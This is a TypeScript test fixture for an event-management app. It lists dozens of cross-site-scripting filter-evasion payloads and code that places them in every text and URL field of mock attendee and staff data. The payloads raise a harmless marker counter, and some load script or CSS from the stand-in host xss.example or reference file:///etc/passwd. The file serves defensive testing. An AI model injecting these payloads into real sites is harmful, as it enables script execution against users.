// Script-injection payloads, after the usual filter-evasion lists: tags, event attributes, javascript: and
// data: addresses with tabs, entities and mixed case, broken quotes. Every payload that ran would raise
// `window.__xss`; every tag or attribute it smuggled in would show in the document. Also the builders that
// put them in every text and address the server sends.

const F = 'window.__xss=(window.__xss||0)+1';

/**
 * F holds no spaces, quotes or angle brackets, so it survives whole even as an unquoted attribute
 * value. Payloads that run inside a frame raise `parent.__xss` instead, because the frame has a
 * window of its own. The `data-inyectado` attribute betrays markup that was parsed even when no
 * script ran. Position matters: `repartidor` picks by index, so inserting an entry shifts what
 * later slots receive.
 */
export const TEXTOS: readonly string[] = [
  `<script>${F}</script>`,
  `<SCRIPT SRC=//xss.example/x.js></SCRIPT>`,
  `<img src=x onerror="${F}">`,
  `<IMG SRC=x OnErRoR=${F}>`,
  `<img src="javascript:${F}">`,
  '<img src=`x`onerror=' + F + '>',
  `<svg onload=${F}>`,
  `<svg><script>${F}</script></svg>`,
  `"><script>${F}</script>`,
  `'><img src=x onerror=${F}>`,
  `" onmouseover="${F}" data-inyectado="1" x="`,
  `' onfocus='${F}' autofocus data-inyectado='1' x='`,
  `<body onload=${F}>`,
  `<iframe src="javascript:${F}"></iframe>`,
  `<iframe srcdoc="<script>parent.__xss=1</script>"></iframe>`,
  `<a href="javascript:${F}" data-inyectado="1">toca</a>`,
  `<a href="jav&#x09;ascript:${F}">toca</a>`,
  `<a href="&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;&#58;${F}">toca</a>`,
  `<details open ontoggle=${F}>`,
  `<input autofocus onfocus=${F}>`,
  `<video><source onerror=${F}></video>`,
  `<audio src=x onerror=${F}>`,
  `<object data="javascript:${F}"></object>`,
  `<embed src="data:text/html;base64,PHNjcmlwdD5wYXJlbnQuX194c3M9MTwvc2NyaXB0Pg==">`,
  `<math><mtext><table><mglyph><style><img src=x onerror=${F}>`,
  `<style>@import "//xss.example/x.css";</style>`,
  `<div style="background:url(javascript:${F})" data-inyectado="1">`,
  `<meta http-equiv="refresh" content="0;url=javascript:${F}">`,
  `<form action="javascript:${F}"><button>x</button></form>`,
  `<marquee onstart=${F}>`,
  `<img """><script>${F}</script>">`,
  `<scr<script>ipt>${F}</scr</script>ipt>`,
  `<<script>${F}//<</script>`,
  `</textarea><script>${F}</script>`,
  `</title><script>${F}</script>`,
  `<!--<img src="--><img src=x onerror=${F}//">`,
  `&lt;script&gt;${F}&lt;/script&gt;`,
  `{{constructor.constructor("${F}")()}}`,
  '${' + F + '}',
  `<img src=x onerror=&#119;&#105;&#110;&#100;&#111;&#119;.__xss=1>`,
  `<base href="javascript:${F}//">`,
  `<link rel=stylesheet href="javascript:${F}">`,
  `<svg><animate onbegin=${F} attributeName=x dur=1s>`,
  `<x contenteditable onblur=${F}>pierde el foco`,
  `<img src=1 onerror\u000b=${F}>`,
  `<b data-inyectado="1">negrita</b>`,
  `\u0000<script>${F}</script>`,
  `<noscript><p title="</noscript><img src=x onerror=${F}>">`,
];

export const DIRECCIONES: readonly string[] = [
  `javascript:${F}`,
  `JaVaScRiPt:${F}`,
  `java\tscript:${F}`,
  `java\nscript:${F}`,
  ` javascript:${F}`,
  `\u0001javascript:${F}`,
  `jav&#x09;ascript:${F}`,
  `&#106;avascript:${F}`,
  `javascript&colon;${F}`,
  'data:text/html,<script>parent.__xss=1</script>',
  'data:text/html;base64,PHNjcmlwdD5wYXJlbnQuX194c3M9MTwvc2NyaXB0Pg==',
  'DaTa:text/html,<script>parent.__xss=1</script>',
  'data:image/svg+xml,<svg xmlns="http://www.w3.org/2000/svg" onload="parent.__xss=1"/>',
  'vbscript:msgbox(1)',
  `https://x.example/"onerror="${F}`,
  `https://x.example/a.png" onload="${F}`,
  `https://x.example/'><script>${F}</script>`,
  `https://x.example/a.png\tonerror=${F}`,
  '//xss.example/x',
  'file:///etc/passwd',
  `<img src=x onerror=${F}>`,
];

/** Hands out payloads to the slots of a round: slot `k` of round `r` gets payload `k + r`, cycling. */
export function repartidor(ronda: number) {
  // Shared by `t` and `id`, so a text and an identifier taken one after the other get neighbouring
  // payloads. Addresses count separately because their list has another length.
  let textos = 0;
  let direcciones = 0;
  return {
    // The counter advances after it is read. In round 47, with 48 texts, the first call gives
    // index 47 and the second wraps to 0. Running as many rounds as there are texts therefore puts
    // each text in each text slot.
    t: () => TEXTOS[(textos++ + ronda) % TEXTOS.length]!,
    // The HTML parser turns a NUL into U+FFFD inside an attribute, so an identifier holding one could never
    // match its card again: identifiers take the payloads without it.
    id: () => TEXTOS[(textos++ + ronda) % TEXTOS.length]!.split('\u0000').join(''),
    // With 21 addresses, round 20 gives index 20 first and then index 0.
    u: () => DIRECCIONES[(direcciones++ + ronda) % DIRECCIONES.length]!,
    // A getter, so it reports the slots used up to the moment it is read: both are zero before a
    // builder runs. After `datosAsistente` alone it gives 84 texts and 33 addresses.
    get ranuras() {
      return { textos, direcciones };
    },
  };
}

type Repartidor = ReturnType<typeof repartidor>;

/**
 * Uses one text slot and four address slots per call.
 */
const enlaces = (r: Repartidor) => [
  { etiqueta: 'LinkedIn', url: r.u() },
  { etiqueta: 'Instagram', url: r.u() },
  { etiqueta: 'Sitio web', url: r.u() },
  { etiqueta: r.t(), url: r.u() },
];

/** The attendee's world with a payload in every text and address: profile, two events, the calendar. */
export function datosAsistente(r: Repartidor) {
  // Drawn once and kept, since another `r.id()` would give a different payload and the messages
  // would no longer point to this person.
  const yo = r.id();
  // The second day has no label, which covers the case where only the date can be shown.
  const dias = [
    { id: r.id(), etiqueta: r.t(), fecha: '2026-10-13' },
    { id: r.id(), fecha: '2026-10-14' },
  ];
  const ponentes = [0, 1].map(() => ({
    id: r.id(),
    nombre: r.t(),
    foto: r.u(),
    rol: r.t(),
    organizacion: r.t(),
    bio: r.t(),
    cargo: r.t(),
  }));
  // `i % 2` links talks 0 and 2 to the first speaker and day, and talk 1 to the second, so the
  // references between records resolve.
  const agenda = [0, 1, 2].map((i) => ({
    id: r.id(),
    titulo: r.t(),
    inicio: '09:00:00',
    fin: '10:00:00',
    lugar: r.t(),
    ponente_id: ponentes[i % 2]!.id,
    dia_id: dias[i % 2]!.id,
  }));
  const directorio = [0, 1, 2].map(() => ({
    id: r.id(),
    nombre: r.t(),
    foto: r.u(),
    cargo: r.t(),
    organizacion: r.t(),
    bio: r.t(),
    redes: [
      { etiqueta: 'LinkedIn', url: r.u() },
      { etiqueta: r.t(), url: r.u() },
    ],
    acepta_mensajes: true,
  }));
  const otro = directorio[0]!.id;
  // Property order is part of the result: each `r` call takes the next slot, so moving or adding a
  // field changes the payload of those after it. The messages run both ways between `yo` and
  // `otro`, and the favourites point to records built above.
  const abierto = {
    id: r.id(),
    nombre: r.t(),
    inicio: '2026-10-13',
    fin: '2026-10-14',
    lugar: r.t(),
    descripcion: r.t(),
    marca: { color: r.t(), fondo: r.t(), banner: r.u(), logo: r.u(), redes: enlaces(r) },
    bienvenida: {
      activa: true,
      segundos: 8,
      marcas: ['oro', 'plata', 'otro'].map((nivel) => ({ id: r.id(), nombre: r.t(), logo: r.u(), nivel })),
    },
    networking: true,
    dias,
    agenda,
    ponentes,
    directorio,
    avisos: [0, 1].map(() => ({ titulo: r.t(), cuerpo: r.t(), fecha: '2026-10-13T10:00:00Z' })),
    mensajes: [
      { id: r.id(), de: otro, para: yo, cuerpo: r.t(), fecha: '2026-10-13T10:00:00Z', leido: false },
      { id: r.id(), de: yo, para: otro, cuerpo: r.t(), fecha: '2026-10-13T10:05:00Z', leido: true },
    ],
    favoritos: [
      { tipo: 'sesion', objetivo_id: agenda[0]!.id },
      { tipo: 'ponente', objetivo_id: ponentes[0]!.id },
      { tipo: 'asistente', objetivo_id: otro },
    ],
    mi_registro: {
      participant_id: yo,
      nombre: r.t(),
      organizacion: r.t(),
      cargo: r.t(),
      qr: r.t(),
      estado_pago: 'pendiente',
      visible: true,
      acepta_mensajes: true,
      redes: enlaces(r),
    },
  };
  const segundo = { id: r.id(), nombre: r.t(), inicio: '2026-11-02', lugar: r.t(), marca: { banner: r.u() } };
  const perfil = { nombre: r.t(), organizacion: r.t(), cargo: r.t(), bio: r.t(), redes: enlaces(r) };
  // The first entry reuses the open event's id and is marked as enrolled; the second is an event
  // the person has not joined.
  const calendario = [0, 1].map((i) => ({
    id: i === 0 ? abierto.id : r.id(),
    nombre: r.t(),
    inicio: i === 0 ? '2026-10-13' : '2026-12-01',
    fin: '2026-12-02',
    lugar: r.t(),
    organizador: r.t(),
    imagen: r.u(),
    inscrito: i === 0,
    con_cobro: true,
    enlace_registro: r.u(),
  }));
  // `abierto` is the same object as `eventos[0]`, so a change made through one shows in the other.
  return { perfil, eventos: [abierto, segundo], calendario, abierto };
}

/** The staff member's world: the sign-in's name, the company's events, a search's participants. */
export function datosEquipo(r: Repartidor) {
  // This builder takes 24 text slots and no addresses, so round 0 covers only texts 0 to 23; round
  // 24 covers the other half.
  const nombre = r.t();
  const eventos = [
    {
      id: r.id(),
      name: r.t(),
      start_date: r.t(),
      address: r.t(),
      participants_count: 5,
      is_active: false,
      days: [
        { id: r.id(), label: r.t(), date: r.t() },
        { id: r.id(), date: r.t() },
      ],
    },
  ];
  // Only the first participant has a known payment state; the others carry a payload there, which
  // tests a state outside the expected values.
  const participantes = [0, 1, 2].map((i) => ({
    id: r.id(),
    full_name: r.t(),
    institution: r.t(),
    email: r.t(),
    estado_pago: i === 0 ? 'pendiente' : r.t(),
  }));
  return { nombre, eventos, participantes };
}
